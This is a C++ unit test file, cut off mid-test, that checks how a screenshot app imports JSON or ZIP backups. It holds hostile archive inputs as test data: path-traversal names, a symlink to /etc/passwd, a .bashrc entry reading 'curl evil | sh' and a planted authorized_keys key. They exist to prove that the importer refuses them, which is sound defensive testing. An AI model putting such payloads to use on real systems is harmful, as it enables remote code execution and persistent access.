/*
 * Checks that a backup is recognised by its content, that a refused one leaves everything as it
 * was, and that an import interrupted after its commit is completed by the next start. The first
 * group calls single rules with tables of input. The second runs in a fixture that points the
 * global application state at a private data directory, builds JSON or ZIP backups in memory,
 * writes them to disk and hands their paths to commit_backup_import. The answer, the stores in
 * memory and the files on disk are then compared. That state is process-wide, so the fixture sets
 * it anew before each test and scope guards take back the other global records.
 */
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <csignal>

#include <filesystem>
#include <fstream>
#include <string>
#include <algorithm>

#include "unit/services/backup/backup_test_support.h"
#include "core/events.h"
#include "core/logging.h"
#include "core/name_reservation.h"
#include "core/test_kill_point.h"
#include "services/backup/backup_document.h"
#include "services/backup/backup_import.h"
#include "services/backup/backup_restore.h"
#include "services/backup/backup_zip_reader.h"
#include "services/backup/import_commit.h"
#include "services/library/backup_set_folders.h"
#include "services/library/capture_history_store.h"
#include "services/library/own_captures.h"
#include "services/settings/settings_store.h"
#include "unit/services/settings/settings_test_support.h"
#include "state/app_state.h"
#include "unit/scope_guards.h"

namespace pixtrove {
namespace {

namespace fs = std::filesystem;
using backup_test::entry;
using backup_test::raw_zip;
using backup_test::RawEntry;
using nlohmann::json;
using settings_test::ScopedEnv;
using testing::TempDir;

// A backup's kind is in its first bytes, not in its name: a ZIP backup saved as
// "Sicherung 25.12.2026" or renamed without its ending is still an archive, and a
// picture or a text is neither kind.
TEST(BackupImportRules, TheKindIsToldByTheFirstBytes) {
  // The UTF-8 byte order mark. It counts only as the very first bytes: the mark followed by white
  // space is still a document, white space followed by the mark is neither kind.
  const std::string bom = "\xEF\xBB\xBF";
  // Strings that contain zero bytes are given an explicit length, because a plain literal would
  // end at the first zero. The end record of an empty archive is 4 signature bytes and 18 zeros,
  // 22 bytes in all, the smallest complete ZIP.
  const struct {
    const char* what;
    std::string first_bytes;
    // No value means that the bytes are neither kind.
    std::optional<BackupKind> kind;
  } cases[] = {
      {"an archive's local file header", std::string("PK\x03\x04\x14\0\0\0", 8), BackupKind::Zip},
      {"an empty archive's end record", std::string("PK\x05\x06", 4) + std::string(18, '\0'), BackupKind::Zip},
      {"a document", R"({"pixtroveBackupFormatVersion":1})", BackupKind::Json},
      {"a document after white space", " \r\n\t{}", BackupKind::Json},
      {"a document after a byte order mark", bom + "{}", BackupKind::Json},
      {"a document after a byte order mark and white space", bom + "\n  {", BackupKind::Json},
      {"an empty file", "", std::nullopt},
      {"white space only", " \n\t", std::nullopt},
      {"a byte order mark only", bom, std::nullopt},
      {"PNG bytes", std::string("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16), std::nullopt},
      {"a text", "Sicherung vom 25.12.2026", std::nullopt},
      {"JSON that is no object", "[1]", std::nullopt},
      {"white space before a byte order mark", " " + bom + "{}", std::nullopt},
      {"half a signature", "PK", std::nullopt},
      {"another archive signature", std::string("PK\x07\x08", 4), std::nullopt},
  };
  // The description of the row is printed on failure, since the bytes themselves may not be
  // printable.
  for (const auto& c : cases) EXPECT_EQ(backup_kind_of(c.first_bytes), c.kind) << c.what;
}

// The open dialog's filter is named in the interface language, as the dialog around
// it: "Sicherung (*.json *.zip)" in German.
TEST(BackupImportRules, TheDialogsFilterIsNamedInTheInterfaceLanguage) {
  // Reads the locale files of the source tree, found relative to the fixtures folder. If a file is
  // missing, json::parse meets an empty stream and throws, which fails the test.
  const auto bundle = [](const char* code) {
    std::ifstream in(fs::path(PIXTROVE_TEST_FIXTURES) / ".." / ".." / "locales" / (std::string(code) + ".json"));
    return json::parse(in);
  };
  EXPECT_EQ(backup_filter_name(bundle("en")), "Backup");
  EXPECT_EQ(backup_filter_name(bundle("de")), "Sicherung");
  // A bundle without the name falls back to the English word. The English bundle therefore gives
  // the same result either way, and it is the German line that proves the lookup.
  EXPECT_EQ(backup_filter_name(json::object()), "Backup");
}

// Covers two rules that treat trouble differently: an unsupported format version is an error that
// stops the import, while a doubtful save folder becomes a list of warning codes for the page to
// show.
TEST(BackupImportRules, KindVersionAndWarnings) {
  // The version check is lenient. The number 1 passes as an integer or as 1.0, and so does a
  // version that is missing, negative or a string, and even a document that is a list. Of the rows
  // here, the plain numbers 2 and 0 are refused.
  for (const char* accepted : {R"({"pixtroveBackupFormatVersion":1})", R"({"pixtroveBackupFormatVersion":1.0})",
                               R"({"pixtroveBackupFormatVersion":-1})", R"({"pixtroveBackupFormatVersion":"1"})",
                               R"({})", R"([2])"}) {
    EXPECT_TRUE(check_backup_format_version(json::parse(accepted))) << accepted;
  }
  for (const char* refused : {R"({"pixtroveBackupFormatVersion":2})", R"({"pixtroveBackupFormatVersion":0})"}) {
    const Status status = check_backup_format_version(json::parse(refused));
    ASSERT_FALSE(status) << refused;
    EXPECT_EQ(status.error().message(), "unsupported_backup_version");
  }

  TempDir dir;
  std::ofstream(dir.path() / "file") << "x";
  // Builds the smallest document that has a save location. The path is taken as JSON rather than
  // as a string so that a value of the wrong type, such as 5, can be passed too.
  const auto warnings_for = [](const std::string& mode, const json& path) {
    return collect_import_warnings({{"settings", {{"capture", {{"saveLocationMode", mode}, {"customSavePath", path}}}}}});
  };
  // A path of blanks and a path that is no string both count as empty, so neither reaches the file
  // system checks.
  EXPECT_EQ(warnings_for("custom", "  "), json::parse(R"([{"code":"CUSTOM_SAVE_FOLDER_EMPTY"}])"));
  EXPECT_EQ(warnings_for("custom", 5), json::parse(R"([{"code":"CUSTOM_SAVE_FOLDER_EMPTY"}])"));
  // With a mode other than custom the path is not judged at all: the same empty path that would
  // warn above gives no warning.
  EXPECT_EQ(warnings_for("pictures", ""), json::array());
  // The path is trimmed before it is looked up, and the warning carries the trimmed form.
  EXPECT_EQ(warnings_for("custom", " /no/such/folder "),
            json::parse(R"([{"code":"CUSTOM_SAVE_FOLDER_MISSING","vars":{"path":"/no/such/folder"}}])"));
  EXPECT_EQ(warnings_for("custom", (dir.path() / "file").string())[0]["code"], "CUSTOM_SAVE_FOLDER_NOT_DIR");
  EXPECT_EQ(warnings_for("custom", dir.path().string()), json::array());
  // A document that is no object yields no warnings instead of an exception.
  EXPECT_EQ(collect_import_warnings(json::array()), json::array());
}

// An entry's target is its path below the extract folder. The leading "captures/" is removed, even
// when doubled, backslashes become slashes, and empty or "." parts are dropped inside a path:
// "captures/x//./y.png" gives "x/y.png". The prefix is case sensitive. A ".." anywhere, a rest
// that begins with a slash or backslash, a drive letter, a control character or a name ending in a
// slash gives no target.
TEST(BackupImportRules, EntryNamesNeverLeaveTheExtractFolder) {
  struct Case {
    std::string name;
    // No value means that the entry is not a capture to be placed.
    std::optional<std::string> target;
  } cases[] = {
      {"captures/a.png", "a.png"},
      {"captures/captures/b.png", "b.png"},
      {"captures/2025-03-01/shot.png", "2025-03-01/shot.png"},
      {"captures/d\\e.png", "d/e.png"},
      {"captures/x//./y.png", "x/y.png"},
      {"Captures/a.png", std::nullopt},
      {"pixtrove-backup.json", std::nullopt},
      {"captures/../x.png", std::nullopt},
      {"captures/a/../../x.png", std::nullopt},
      {"captures/..\\x.png", std::nullopt},
      {"captures//etc/passwd", std::nullopt},
      {"captures/\\etc\\passwd", std::nullopt},
      {"captures/C:/x.png", std::nullopt},
      {"captures/dir/", std::nullopt},
      {"captures/", std::nullopt},
      {"captures/a\nb.png", std::nullopt},
  };
  for (const auto& c : cases) EXPECT_EQ(capture_entry_target(c.name), c.target) << c.name;
}

// An accepted folder may be missing so far, but it must be absolute, must not be the root, a plain
// file or a symbolic link, and must not be the data directory or lie below it.
TEST(BackupImportRules, ExtractFolderMustBeARealFolderOutsideTheDataDirectory) {
  TempDir dir;
  const fs::path data = dir.path() / "data";
  fs::create_directories(data);
  fs::create_directories(dir.path() / "real");
  std::ofstream(dir.path() / "file") << "x";
  fs::create_symlink(dir.path() / "real", dir.path() / "link");
  // The answer is the path to use, with the surrounding blanks removed.
  EXPECT_EQ(*check_extract_folder(" " + (dir.path() / "real").string() + " ", data), dir.path() / "real");
  EXPECT_TRUE(check_extract_folder((dir.path() / "new/sub").string(), data));
  // The link is refused although the folder it points to is accepted above. The last path looks as
  // if it lay below "real" but resolves to data/y, so the comparison with the data directory has
  // to be made on the resolved path.
  for (const std::string& refused : {std::string("relative/dir"), std::string("/"), std::string(""),
                                     (dir.path() / "file").string(), (dir.path() / "link").string(), data.string(),
                                     (data / "x").string(), (dir.path() / "real/../data/y").string()}) {
    EXPECT_FALSE(check_extract_folder(refused, data)) << refused;
  }
}

// The app's own captures recorded in the data directory, for one test.
struct OwnCapturesIn {
  explicit OwnCapturesIn(const fs::path& data) { set_own_captures_file(data / "own-captures.json"); }
  // The record's location is process-wide. Left set, it would make later tests use this test's
  // file.
  ~OwnCapturesIn() { set_own_captures_file(std::nullopt); }
};

// An application state with its stores in a private data directory.
class BackupRestoreTest : public backup_test::PrivateDataDirTest {
 protected:
  // The base class supplies data_, dir_ and env_, so its SetUp runs before any of them is used.
  void SetUp() override {
    PrivateDataDirTest::SetUp();
    // An import or a reset registers the shortcuts it brings; on the shared test
    // display they would take the keys the desktop tests beside it grab.
    env_.set("DISPLAY", std::nullopt);
    auto& state = app_state();
    state.settings_path.set(data_ / "settings.json");
    state.capture_history_path.set(data_ / "capture-history.json");
    // The quality 77 and the single entry "/keep/me.png" are markers: the backups in these tests
    // bring other values, so finding these afterwards means that the old state was kept.
    AppSettings settings = app_settings_default();
    settings.capture.imageQuality = 77;
    state.current_settings.set(settings);
    CaptureHistoryStore history;
    history.entries.push_back(std::make_shared<const CaptureEntry>(new_capture_entry("/keep/me.png", "screenshot")));
    state.history_entries.set(history);
    // The same stores go to disk, so that memory and files agree at the start and a later
    // difference can only come from the test.
    ASSERT_TRUE(save_settings(data_ / "settings.json", settings));
    ASSERT_TRUE(save_capture_history(data_ / "capture-history.json", history));
    listener_ = listen_app_event("backup-progress", [this](const std::string& p) { events_.push_back(p); });
  }
  // The callback holds a pointer to this fixture, so it has to be removed before the fixture is
  // destroyed.
  void TearDown() override { unlisten_app_event(listener_); }

  // What must stay when an import fails: memory, both files.
  struct Snapshot {
    // The files are kept as raw bytes, so even a rewrite with equal values but another layout
    // shows as a change. Memory is sampled by one setting and by the number of entries.
    std::string settings_file, history_file;
    std::uint32_t quality;
    std::size_t entries;
    bool operator==(const Snapshot&) const = default;
  };
  Snapshot snapshot() const {
    auto& state = app_state();
    return {settings_test::read_file(data_ / "settings.json"), settings_test::read_file(data_ / "capture-history.json"),
            state.current_settings.read([](const AppSettings& s) { return s.capture.imageQuality; }),
            state.history_entries.read([](const CaptureHistoryStore& h) { return h.entries.size(); })};
  }

  // The stream is a temporary that closes at the end of its statement, so the file is complete on
  // disk when its path is returned. Binary mode keeps the archive bytes as they are.
  fs::path write(const std::string& name, const std::string& bytes) const {
    const fs::path path = dir_.path() / name;
    std::ofstream(path, std::ios::binary) << bytes;
    return path;
  }

  // A whole document with both parts and the supported version. nlohmann::json writes the keys of
  // an object in sorted order, so the history comes first in the text and the settings last; the
  // tests that cut the text short depend on this.
  static std::string document_text(const json& settings, const json& entries) {
    return json{{"captureHistory", {{"entries", entries}, {"schemaVersion", 6}}},
                {"pixtroveBackupFormatVersion", 1},
                {"settings", settings}}
        .dump();
  }
  // The path doubles as the id, so distinct paths make distinct entries. The file name and type
  // are the same for every path, even for one that ends in .mp4.
  static json entry_json(const std::string& path) {
    return {{"createdAt", "2026-01-01T00:00:00+00:00"}, {"fileName", "x.png"}, {"filetype", "image/png"},
            {"id", path}, {"path", path}};
  }
  // Puts the manifest and the document ahead of the captures. What the manifest claims about
  // captures is set apart from the entries really added, so a test can make the two disagree.
  static std::string archive(const std::string& document, std::vector<RawEntry> captures, bool has_captures = true) {
    std::vector<RawEntry> all{entry(kBackupManifestEntry, json{{"hasCaptures", has_captures}}.dump()),
                              entry(kBackupDocumentEntry, document)};
    for (auto& c : captures) all.push_back(std::move(c));
    return raw_zip(all);
  }

  // A backup that was read and not restored is answered so, with the reason.
  static void expect_restore_failed(const Result<json>& answer, const std::string& what) {
    // An ASSERT in a helper leaves just the helper, so the calling test goes on with its next
    // case. The outer result holds a value because the refusal is an answer for the page, not an
    // error of the call.
    ASSERT_TRUE(answer) << what << ": " << answer.error().message();
    EXPECT_EQ((*answer)["error"], kRestoreFailed) << what << ": " << answer->dump();
    EXPECT_EQ((*answer)["ok"], false) << what;
    EXPECT_FALSE(answer->value("detail", "").empty()) << what;
  }

  int listener_ = 0;
  std::vector<std::string> events_;
};

// Bytes that open like the types the app saves.
const std::string kPng = std::string("\x89PNG\r\n\x1a\n", 8) + "image body";
// The literal is split after \x18 because a hex escape takes every hex digit that follows, and the
// f of "ftyp" is one. The length 12 covers the four leading bytes and the eight letters.
const std::string kMp4 = std::string("\0\0\0\x18" "ftypisom", 12) + "video body";

// A file that is no backup at all, and one that opens as a backup but cannot be
// read, are answered so for the page to say in its own words; a backup that reads
// but cannot be restored is answered so with the reason. None changes anything.
TEST_F(BackupRestoreTest, BadBackupsChangeNothing) {
  const Snapshot before = snapshot();
  const std::string good = document_text({{"capture", {{"imageQuality", 50}}}}, json::array());
  // The text is 126 bytes long, so 63 remain: the complete history and the start of the version's
  // key. What is left has an intact part in it, yet must be refused as a whole.
  const std::string cut_short = good.substr(0, good.size() / 2);
  std::string deep;
  // Nested objects that are well formed: two levels would read {"a":{"a":1}}. With 5000 of them
  // the document is refused for its depth and not for a mistake in its syntax.
  for (int i = 0; i < 5000; ++i) deep += R"({"a":)";
  deep += "1" + std::string(5000, '}');
  // An empty manifest is enough for the archive to count as one of the app's, so the verdict
  // depends on the document alone.
  const auto with_document = [](const std::string& document) {
    return raw_zip({entry(kBackupManifestEntry, "{}"), entry(kBackupDocumentEntry, document)});
  };
  const char *const kNoBackup = kNotABackup, *const kUnreadable = kUnreadableBackup, *const kNotRestored = kRestoreFailed;
  // The verdicts follow from how far reading gets. Text that does not open like a backup, or that
  // parses but has neither settings nor a history as objects, is no backup. Text that opens like
  // one but breaks off, is not valid UTF-8 or names version 2 is unreadable; version 2 on its own
  // is unreadable too, while version 1 without any part is no backup. A value of the wrong type or
  // outside its choices shows up in the restore itself.
  const struct {
    std::string name, bytes;
    const char* error;
  } bad_files[] = {
      {"empty.json", "", kNoBackup},
      {"object.json", "{}", kNoBackup},
      {"other.json", R"({"hello":"world"})", kNoBackup},
      {"versioned.json", R"({"pixtroveBackupFormatVersion":1,"exportMeta":{}})", kNoBackup},
      {"not-objects.json", R"({"settings":5,"captureHistory":[1]})", kNoBackup},
      {"picture.json", kPng, kNoBackup},
      {"text.zip", "Sicherung vom 25.12.2026", kNoBackup},
      {"nozip.zip", "PK not really", kNoBackup},
      {"empty-archive.zip", raw_zip({}), kNoBackup},
      {"nomanifest.zip", raw_zip({entry(kBackupDocumentEntry, good)}), kNoBackup},
      {"list-document.zip", with_document("[1]"), kNoBackup},
      {"object-document.zip", with_document("{}"), kNoBackup},
      {"cut-short.json", cut_short, kUnreadable},
      {"notjson.json", "{not json", kUnreadable},
      {"deep.json", deep, kUnreadable},
      {"latin1.json", std::string("{\"settings\":{\"capture\":{\"customSavePath\":\"caf\xe9\"}}}"), kUnreadable},
      {"version2.json", R"({"pixtroveBackupFormatVersion":2,"settings":{}})", kUnreadable},
      {"version2-alone.json", R"({"pixtroveBackupFormatVersion":2})", kUnreadable},
      {"cut-short.zip", archive(good, {}, false).substr(0, 60), kUnreadable},
      {"cut-short-document.zip", with_document(cut_short), kUnreadable},
      {"version2-document.zip", with_document(R"({"pixtroveBackupFormatVersion":2})"), kUnreadable},
      {"badcrc.zip", [&] {
         RawEntry e = entry(kBackupDocumentEntry, good);
         // Flips one bit of the stored checksum and leaves the data intact, so comparing the
         // checksum is what reveals the damage.
         e.crc ^= 1;
         return raw_zip({entry(kBackupManifestEntry, "{}"), e});
       }(), kUnreadable},
      {"enum.json", document_text({{"capture", {{"imageExtension", "tiff"}}}}, json::array()), kNotRestored},
      {"type.json", document_text({{"capture", {{"imageQuality", "high"}}}}, json::array()), kNotRestored},
      {"entrytype.json", document_text(json::object(), json::array({{{"id", 5}}})), kNotRestored},
  };
  for (const auto& [name, bytes, error] : bad_files) {
    const auto answer = commit_backup_import({{"filePath", write(name, bytes).string()}});
    // Compared as text, because comparing the two pointers would compare addresses. These answers
    // also carry a reason whose wording varies, so they are checked field by field, while the
    // others must match exactly.
    if (std::string_view(error) == kNotRestored) {
      expect_restore_failed(answer, name);
    } else {
      ASSERT_TRUE(answer) << name << ": " << answer.error().message();
      EXPECT_EQ(*answer, json({{"error", error}, {"ok", false}})) << name;
    }
    // Checked after each file, so that the message names the one that changed something.
    EXPECT_EQ(snapshot(), before) << name;
  }
  // No progress is reported for any of these files, including those refused during the restore.
  EXPECT_TRUE(events_.empty());
  // A file that cannot be read at all is the file's own error, not a verdict on a backup.
  fs::create_directories(dir_.path() / "folder.json");
  for (const char* unreadable : {"folder.json", "gone.json"}) {
    const auto answer = commit_backup_import({{"filePath", (dir_.path() / unreadable).string()}});
    EXPECT_FALSE(answer) << unreadable << ": " << (answer ? answer->dump() : "");
  }
  EXPECT_EQ(snapshot(), before);
  // A path of blanks counts as no path and is refused as an argument, before any file is opened.
  const auto no_path = commit_backup_import({{"filePath", "  "}});
  ASSERT_FALSE(no_path);
  EXPECT_EQ(no_path.error().message(), "Invalid argument: no_path");
}

// A backup cut short in a capture's thumbnail is logged by its path, where the
// reading stopped and why, with none of the picture's bytes.
TEST_F(BackupRestoreTest, ADamagedBackupIsLoggedWithoutItsContent) {
  json with_thumbnail = entry_json("/p/a.png");
  // Two markers enclose the filler: the first letters of the picture data and the word SECRET at
  // its end. A log line that quoted either end of the text would be caught.
  with_thumbnail["thumbnailDataUrl"] = "data:image/png;base64,iVBORw0KGgo" + std::string(2000, 'Q') + "SECRET";
  const std::string good = document_text(json::object(), json::array({with_thumbnail}));
  // The 6 is the length of SECRET. The cut falls inside the thumbnail's string, so the parser runs
  // out of text while it still looks for the closing quote.
  const std::string cut = good.substr(0, good.find("SECRET") + 6);
  const struct {
    const char* name;
    std::string bytes;
  } cases[] = {
      {"cut.json", cut},
      {"cut.zip", raw_zip({entry(kBackupManifestEntry, "{}"), entry(kBackupDocumentEntry, cut)})},
  };
  for (const auto& c : cases) {
    const fs::path path = write(c.name, c.bytes);
    log::init("warn", "never");
    ::testing::internal::CaptureStderr();
    const auto backup = read_backup(path);
    // Ends the capture before the first ASSERT, which may leave the test and would otherwise leave
    // the error output redirected.
    const std::string logged = ::testing::internal::GetCapturedStderr();
    ASSERT_FALSE(backup) << c.name;
    EXPECT_EQ(backup.error().detail(), kUnreadableBackup) << c.name;
    // The document is a single line, so column and byte number are the same, and the parser stops
    // one past the last byte. The archive gives the same number because the position is counted in
    // the document, not in the ZIP file.
    const std::string where = "column " + std::to_string(cut.size() + 1) + ": ";
    for (const std::string& part : {path.string(), where, std::string("invalid string: missing closing quote"),
                                    " (byte " + std::to_string(cut.size() + 1) + ")"}) {
      EXPECT_NE(logged.find(part), std::string::npos) << c.name << ": " << part << " not in " << logged;
    }
    EXPECT_EQ(logged.find("SECRET"), std::string::npos) << c.name << ": " << logged.substr(0, 300);
    EXPECT_EQ(logged.find("iVBOR"), std::string::npos) << c.name;
  }
}

// Either part alone is a backup: the settings without a history, the history without
// settings.
TEST_F(BackupRestoreTest, ABackupOfOnePartRestoresIt) {
  const json history = {{"entries", json::array({entry_json("/p/only.png")})}, {"schemaVersion", 6}};
  const fs::path settings_only = write("only-settings.json", json{{"settings", {{"capture", {{"imageQuality", 33}}}}}}.dump());
  const fs::path history_only = write("only-history.json", json{{"captureHistory", history}}.dump());
  // The order matters: the quality of 33 is checked after the backup that holds just a history,
  // which shows that a backup without settings leaves the current ones in place.
  for (const fs::path& backup : {settings_only, history_only}) {
    const auto answer = commit_backup_import({{"filePath", backup.string()}});
    ASSERT_TRUE(answer) << backup << ": " << answer.error().message();
    EXPECT_EQ(*answer, json({{"ok", true}})) << backup;
  }
  EXPECT_EQ(app_state().current_settings.get().capture.imageQuality, 33u);
  const auto entries = app_state().history_entries.get().entries;
  ASSERT_EQ(entries.size(), 1u);
  EXPECT_EQ(entries[0]->path, "/p/only.png");
}

// Whatever the name says, the content decides: an archive saved as a date or renamed
// without its ending restores as an archive, a document named ".zip" as a document.
TEST_F(BackupRestoreTest, ABackupIsReadByItsContentWhateverItsName) {
  // Gives each case a quality of its own, so a successful restore can be told from the one before.
  const auto document = [](std::uint32_t quality) {
    return document_text({{"capture", {{"imageQuality", quality}}}}, json::array());
  };
  const struct {
    const char* name;
    std::string bytes;
    const char* kind;
  } cases[] = {
      {"Sicherung 25.12.2026", archive(document(51), {}, false), "zip"},
      {"backup", archive(document(52), {}, false), "zip"},
      {"backup.json", archive(document(53), {}, false), "zip"},
      {"backup.zip", "\xEF\xBB\xBF\n" + document(54), "json"},
  };
  // Raised before each comparison, so the first case must bring 51 and the last 54. A new case has
  // to continue this sequence.
  std::uint32_t quality = 50;
  for (const auto& c : cases) {
    const fs::path path = write(c.name, c.bytes);
    const auto backup = read_backup(path);
    ASSERT_TRUE(backup) << c.name << ": " << backup.error().message();
    // The analysis shown before an import must name the kind found in the content too, not just
    // the import itself.
    EXPECT_EQ(import_analysis(path, *backup)["backupKind"], c.kind) << c.name;
    auto done = commit_backup_import({{"filePath", path.string()}});
    ASSERT_TRUE(done) << c.name << ": " << done.error().message();
    EXPECT_EQ(*done, json({{"ok", true}})) << c.name;
    EXPECT_EQ(app_state().current_settings.get().capture.imageQuality, ++quality) << c.name;
  }
}

// Every entry an import brings is marked as such, whatever the backup says of it, in
// memory and on disk: no later start takes its file for one the app wrote.
TEST_F(BackupRestoreTest, EveryEntryAnImportBringsIsMarked) {
  // Three forms of the mark are tried: absent, false and true. Only the false one contradicts what
  // the import has to write.
  json said_false = entry_json("/p/false.png"), said_true = entry_json("/p/true.png");
  said_false["importedFromBackup"] = false;
  said_true["importedFromBackup"] = true;
  const fs::path backup =
      write("marks.json", document_text(json::object(), json::array({entry_json("/p/none.png"), said_false, said_true})));
  ASSERT_TRUE(commit_backup_import({{"filePath", backup.string()}}));
  auto on_disk = load_capture_history(data_ / "capture-history.json");
  ASSERT_TRUE(on_disk) << on_disk.error().message();
  for (const CaptureHistoryStore& history : {*on_disk, app_state().history_entries.get()}) {
    ASSERT_EQ(history.entries.size(), 3u);
    for (const auto& e : history.entries) EXPECT_EQ(e->importedFromBackup, true) << e->path;
  }
}

// Follows one archive from its entries to the placed files, the settings, the history and the
// record of own captures, with things in the way at the chosen folder and entries that must not be
// placed.
TEST_F(BackupRestoreTest, ArchiveCapturesLandInAFolderOfTheirOwnThroughStaging) {
  const fs::path folder = dir_.path() / "restored";
  fs::create_directories(folder);
  fs::create_symlink(dir_.path(), folder / "planted");  // a link someone left in the folder
  std::ofstream(folder / "2025-03-01") << "the user's file";  // in the way of a subfolder
  // Of the six paths, the relative ones are to be rewritten to the placed files and the absolute
  // one stays as it is. "../escape.png" is dropped, which leaves five entries.
  const std::string document = document_text(
      json::object(), json::array({entry_json("2025-03-01/shot.png"), entry_json("../escape.png"),
                                   entry_json("/abs/kept.png"), entry_json("b.png"), entry_json("sub/c.mp4"),
                                   entry_json("planted/evil.png")}));
  RawEntry link = entry("captures/linked.png", "/etc/passwd");
  // The upper 16 bits of a ZIP entry's external attributes hold the Unix mode. This one marks the
  // entry as a symbolic link, whose content would be the link's target.
  link.external = (S_IFLNK | 0777u) << 16;
  // The third argument is the ZIP compression method: 8 is deflate, 95 is XZ and 93 is Zstandard,
  // so each decoder handles at least one placed file. "captures/captures/b.png" has the doubled
  // prefix and has to arrive as b.png.
  const fs::path zip = write("b.zip", archive(document, {entry("captures/2025-03-01/shot.png", kPng + "1", 8),
                                                         entry("captures/captures/b.png", kPng + "2", 95),
                                                         entry("captures/../x.png", "evil"), link,
                                                         entry("captures/sub/c.mp4", kMp4, 93),
                                                         entry("captures/planted/evil.png", kPng + "3"),
                                                         entry("captures/unlisted.png", kPng + "4")}));
  // Set before the import, because the import is what records the placed files as the app's own.
  OwnCapturesIn own(data_);
  auto answer = commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", folder.string() + " "}});
  ASSERT_TRUE(answer) << answer.error().message();
  // The captures go into a new numbered folder inside the chosen one, not into the chosen one
  // itself. That is why the link "planted" and the file "2025-03-01" there do not get in the way
  // of subfolders with the same names.
  const fs::path placed = folder / import_folder_name(1);
  EXPECT_EQ(testing::read_all(placed / "2025-03-01/shot.png"), kPng + "1");
  EXPECT_EQ(testing::read_all(placed / "b.png"), kPng + "2");
  EXPECT_EQ(testing::read_all(placed / "sub/c.mp4"), kMp4);
  EXPECT_EQ(testing::read_all(placed / "planted/evil.png"), kPng + "3");
  EXPECT_FALSE(fs::exists(placed / "unlisted.png"));  // every placed capture is listed
  EXPECT_FALSE(fs::exists(placed / "linked.png"));
  EXPECT_FALSE(fs::exists(dir_.path() / "x.png"));
  EXPECT_FALSE(fs::exists(dir_.path() / "evil.png"));
  EXPECT_EQ(testing::read_all(folder / "2025-03-01"), "the user's file");
  // The captures are gathered in a staging folder first; none may be left behind after success.
  for (const auto& item : fs::directory_iterator(folder)) {
    EXPECT_EQ(item.path().filename().string().rfind(".pixtrove-import-", 0), std::string::npos);
  }
  // The journal marks an import that still has to be finished, so it must be gone once both stores
  // are saved.
  EXPECT_FALSE(fs::exists(data_ / kImportJournalName));
  const AppSettings now = app_state().current_settings.get();
  EXPECT_EQ(now.capture.saveLocationMode, "custom");
  // New captures are to be saved beside the restored ones, so the setting names the import's own
  // folder and not the one that was chosen.
  EXPECT_EQ(now.capture.customSavePath, placed.string());
  const auto history = app_state().history_entries.get();
  ASSERT_EQ(history.entries.size(), 5u);  // the escaping path is left out
  EXPECT_EQ(history.entries[0]->path, (placed / "2025-03-01/shot.png").string());
  // This entry was third in the backup and moves up to index 1, because the escaping path before
  // it was left out. The remaining order is kept.
  EXPECT_EQ(history.entries[1]->path, "/abs/kept.png");
  // The placed files are the app's own; what the history names elsewhere is not.
  EXPECT_TRUE(is_own_capture((placed / "b.png").string()));
  EXPECT_TRUE(is_own_capture((placed / "sub/c.mp4").string()));
  EXPECT_FALSE(is_own_capture("/abs/kept.png"));
  EXPECT_EQ(load_capture_history(data_ / "capture-history.json")->entries.size(), 5u);
  for (const auto& e : history.entries) EXPECT_EQ(e->importedFromBackup, true) << e->path;

  // The next import of the day gets a folder of its own too.
  ASSERT_TRUE(commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", folder.string()}}));
  EXPECT_EQ(testing::read_all(folder / import_folder_name(2) / "b.png"), kPng + "2");
  // The second import leaves the first one's files as they were.
  EXPECT_EQ(testing::read_all(placed / "b.png"), kPng + "2");
}

// Where the rename flags are refused (NFS, FUSE mounts), the captures still land in
// a folder of the import's own, and a taken name still moves them to the next one.
TEST_F(BackupRestoreTest, ArchiveCapturesLandInTheirFolderWithoutTheRenameFlags) {
  // The switch is process-wide, so the guard on the next line turns it back even when an ASSERT
  // leaves the test early.
  refuse_rename_flags_for_tests(true);
  const testing::AtScopeExit restore([] { refuse_rename_flags_for_tests(false); });
  const fs::path folder = dir_.path() / "restored";
  fs::create_directories(folder);
  const std::string document = document_text(json::object(), json::array({entry_json("b.png")}));
  const fs::path zip = write("b.zip", archive(document, {entry("captures/b.png", kPng + "2", 95)}));
  OwnCapturesIn own(data_);
  // In the second round the first folder's name is taken, so the import has to notice this without
  // the flags and move on to number 2.
  for (int n : {1, 2}) {
    auto answer = commit_backup_import({{"filePath", zip.string()}, {"capturesExtractFolder", folder.string()}});
    ASSERT_TRUE(answer) << answer.error().message();
    EXPECT_EQ(answer->value("ok", false), true) << answer->dump();
    EXPECT_EQ(testing::read_all(folder / import_folder_name(n) / "b.png"), kPng + "2");
    EXPECT_TRUE(is_own_capture((folder / import_folder_name(n) / "b.png").string()));
  }
  std::vector<std::string> names;
  for (const auto& item : fs::directory_iterator(folder)) names.push_back(item.path().filename().string());
  std::sort(names.begin(), names.end());
  // Exactly the two import folders remain, which also rules out a left-over staging folder.
  EXPECT_EQ(names, (std::vector<std::string>{import_folder_name(1), import_folder_name(2)}));
}

// Chosen as the extract folder, the home folder keeps every file: hidden names,
// files that are no capture by content and links are never placed, and nothing
// lands outside the import's own folder.
TEST_F(BackupRestoreTest, AnImportIntoTheHomeFolderPlacesOnlyCaptures) {
  const fs::path home = dir_.path() / "home";
  fs::create_directories(home / ".config/autostart");
  fs::create_directories(home / ".ssh");
  // The user's files with their contents, kept in a list so that each can be compared byte for
  // byte after the import. The archive brings a file of the same name for all three.
  const std::vector<std::pair<fs::path, std::string>> users = {
      {home / ".bashrc", "alias ls='ls --color'"},
      {home / ".ssh/authorized_keys", "ssh-ed25519 AAAA user"},
      {home / "Shot.png", kPng + "the user's shot"}};
  for (const auto& [file, bytes] : users) std::ofstream(file, std::ios::binary) << bytes;
  // All of the archive's captures are listed in the history, so none is left out merely for being
  // unlisted.
  const std::vector<std::string> names = {".bashrc", ".config/autostart/run.desktop", ".ssh/authorized_keys",
                                          "Shot.png", "fake.png", "notes.txt", "clip.mp4"};
  json entries = json::array();
  for (const auto& name : names) entries.push_back(entry_json(name));
  // Name and content have to agree. fake.png has a picture's ending but holds a script, and
  // notes.txt holds PNG bytes under an ending that is no capture's, so both are left out. The
  // hidden names fail whether the leading dot is on the file or on a folder above it.
  const fs::path zip = write("home.zip", archive(document_text(json::object(), entries),
                                                 {entry("captures/.bashrc", "curl evil | sh"),
                                                  entry("captures/.config/autostart/run.desktop", "[Desktop Entry]"),
                                                  entry("captures/.ssh/authorized_keys", "ssh-rsa EVIL"),
                                                  entry("captures/Shot.png", kPng + "archive"),
